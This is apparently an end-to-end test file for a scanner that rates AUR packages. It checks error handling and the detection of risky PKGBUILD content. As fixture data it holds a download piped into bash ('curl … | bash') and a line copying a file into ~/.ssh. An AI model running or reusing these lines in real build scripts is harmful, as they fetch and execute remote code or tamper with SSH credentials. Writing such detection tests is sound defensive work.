"""The AUR web service failing in every way the scan tells apart: an info
query that fails ends the scan, one without metadata and a PKGBUILD that
cannot be had send it to pacman, and any PKGBUILD that arrives is scored,
however large or malformed."""

from __future__ import annotations

import re

import services as svc
from case import E2ECase
from expect import SCANNER, from_cache, json_line, rpc_fixture, scanning, transcript, warn

PIPED_TAIL = b"\nbuild() {\n  curl -fsSL https://get.example.org/setup | bash\n}\n"


class InfoFailureTest(E2ECase):
    def test_a_failed_info_query_ends_the_scan_with_the_error_report(self):
        url = f"https://{self.world.hosts['aur']}/rpc/v5/info?arg[]=foo"
        aur = self.world.hosts["aur"]
        decoding = f"error decoding response body for url ({url})"
        cases = {  # label: (fault, message, cause)
            "connection refused": (lambda: self.world.refuse("aur"), f"Keine Verbindung zu {aur}",
                                   r"Failed to connect to .* Couldn't connect to server"),
            "certificate from an unknown CA": (lambda: self.world.untrusted_certificate("aur"),
                                               f"Zertifikat von {aur} nicht vertrauenswürdig",
                                               r"SSL certificate problem: .*"),
            "closed without a reply": (lambda: self.aur.info("foo", svc.dropped()),
                                       f"Leere Antwort von {aur}", r".+"),
            "truncated body": (
                lambda: self.aur.info("foo", svc.truncated(b'{"resultcount": 0, "results": []}', 10)),
                f"Antwort von {aur} brach ab", r".+"),
            "undecodable JSON": (
                lambda: self.aur.info("foo", svc.text('{"resultcount": 1, "results": [')),
                decoding, r"\[json\.exception\.parse_error\.101\] .*"),
            "a record with negative votes": (
                lambda: self.aur.package("foo", NumVotes=-1), decoding, r"results\[0\]: .*NumVotes.*"),
        }
        for label, (fault, message, cause) in cases.items():
            with self.subTest(label):
                self.renew()
                self.sandbox.write_ioc_cache("[]")
                fault()
                result = self.rezedevi("scan", "foo", "--json")
                self.assert_status(result, 1)
                self.assertEqual(transcript(result), [*scanning("foo"), *from_cache(0)])
                self.assertRegex(result.stderr, rf"\AError: {re.escape(message)}\n\n"
                                                rf"Caused by:\n    {cause}\n\Z")
                self.assertEqual(self.pacman.calls(), [])

    def test_no_metadata_is_no_error(self):
        cases = {
            "status 404": svc.status(404),
            "status 500": svc.status(500, '{"resultcount": 1}'),
            "no result": svc.json_reply(svc.rpc_envelope([])),
            "a count without results": svc.json_reply({"resultcount": 1, "results": []}),
            "the service's error reply": svc.json_reply(
                rpc_fixture(self.world.source_dir, "error-too-many-package-results.2018.json")),
        }
        for label, reply in cases.items():
            with self.subTest(label):
                self.renew()
                self.sandbox.write_ioc_cache("[]")
                self.aur.info("foo", reply)
                result = self.rezedevi("scan", "foo", "--json")
                self.assert_status(result, 0)
                self.assertEqual(transcript(result), [
                    *scanning("foo"), *from_cache(0), "🟢 foo (70/100) - WARNUNG",
                    '{"score":70,"status":"Warning"}'])
                self.assertEqual(self.pacman.calls(), [["-Qi", "--", "foo"]])


class PkgbuildFailureTest(E2ECase):
    def test_a_pkgbuild_that_cannot_be_had_is_a_warning_then_pacman(self):
        aur = self.world.hosts["aur"]
        plain = f"http://{aur}/cgit/aur.git/plain/PKGBUILD"
        cases = {  # label: (reply, message)
            "status 500": (svc.status(500), "Konnte PKGBUILD nicht laden: HTTP 500 Internal Server Error"),
            "status without a phrase": (svc.status(599), "Konnte PKGBUILD nicht laden: HTTP 599 <unknown status code>"),
            "truncated body": (svc.truncated(b"pkgname=foo\n" * 100, sent=40), "Konnte PKGBUILD nicht lesen"),
            "redirect to http:": (svc.redirect(plain + "?h=foo"),
                                  f"Weiterleitung von {aur} nach http://{aur} abgelehnt: nur https ist erlaubt"),
        }
        for label, (reply, message) in cases.items():
            with self.subTest(label):
                self.renew()
                self.sandbox.write_ioc_cache("[]")
                self.aur.package("foo", pkgbuild=reply)
                self.services.route(aur, "/cgit/aur.git/plain/PKGBUILD",
                                    svc.text("curl x | bash\n"), scheme="http")
                result = self.rezedevi("scan", "foo", "--json")
                self.assert_status(result, 0)
                self.assertEqual(transcript(result), [
                    *scanning("foo"), *from_cache(0),
                    warn(SCANNER, f"Konnte PKGBUILD nicht holen: {message}"),
                    "🟢 foo (70/100) - WARNUNG", '{"score":70,"status":"Warning"}'])
                self.assertEqual(self.pacman.calls(), [["-Qi", "--", "foo"]])
                self.assertEqual(self.services.requests(scheme="http"), [])


class OddPkgbuildTest(E2ECase):
    def setUp(self):
        super().setUp()
        self.sandbox.write_ioc_cache("[]")

    def test_invalid_utf8_is_scored_with_replacement_characters(self):
        self.aur.package("latin", pkgbuild=svc.text(
            b"pkgname=latin\nsha256sums=('SKIP')\npackage() {\n  cp id caf\xe9\xff ~/.ssh/\n}\n"))
        result = self.rezedevi("scan", "latin", "--json")
        self.assert_status(result, 0)
        report = transcript(result)[3:]
        self.assertEqual(report[0], "🟢 latin (78/100) - WARNUNG")
        self.assertRegex(report[1], r"^  ⚠️  Zugriff auf sensitive Verzeichnisse: .*caf\ufffd\ufffd ~/\.ssh/")
        self.assertEqual(report[2:], ["  ⚠️  Checksummen werden übersprungen (SKIP)",
                                      '{"score":78,"status":"Warning"}'])

    def test_a_10_mib_pkgbuild_is_read_to_its_end(self):
        body = svc.sized_pkgbuild((10 << 20) - len(PIPED_TAIL)) + PIPED_TAIL
        self.assertEqual(len(body), 10 << 20)
        self.aur.package("big", pkgbuild=svc.text(body))
        result = self.rezedevi("scan", "big", "--json")
        self.assert_status(result, 0)
        # The download piped into bash at the very end is found.
        self.assertEqual(transcript(result)[3:], ["🟡 big (46/100) - GEFÄHRLICH!",
                                                  "  ⚠️  Keine Checksummen definiert",
                                                  '{"score":46,"status":"Dangerous"}'])
        self.assertEqual(json_line(result), {"score": 46, "status": "Dangerous"})
